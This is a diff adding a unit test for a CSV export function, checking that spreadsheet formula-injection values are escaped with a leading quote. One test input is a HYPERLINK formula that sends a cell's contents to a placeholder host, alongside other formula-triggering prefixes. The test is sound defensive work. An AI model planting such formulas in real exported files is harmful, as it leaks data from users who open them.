@@ -77,6 +77,10 @@ describe('the pieces of the export', () => {
     expect([exportCellValue(1, 'bool'), exportCellValue(0, 'bool'), exportCellValue(null, 'bool')]).toEqual(['ya', 'tidak', '']);
     expect(exportCellValue(new Uint8Array([1, 2, 3]))).toBe('AQID');
     expect(csvText([['a,b', 'baris\nbaru', 'kata "kutip"', 'polos'], []])).toBe('"a,b","baris\nbaru","kata ""kutip""",polos\r\n\r\n');
+    const formulas = ['=HYPERLINK("http://x.test/?x="&A1,"klik")', '+62812', '-5', '@SUM(A1)', '\tx', '\rx'];
+    expect(csvText([[...formulas, -5000, 'a=b']])).toBe(
+      `"'=HYPERLINK(""http://x.test/?x=""&A1,""klik"")",'+62812,'-5,'@SUM(A1),'\tx,"'\rx",-5000,a=b\r\n`,
+    );
   });
 
   it('cuts a long sheet title to 31 characters and gives column 28 the letters AB', () => {
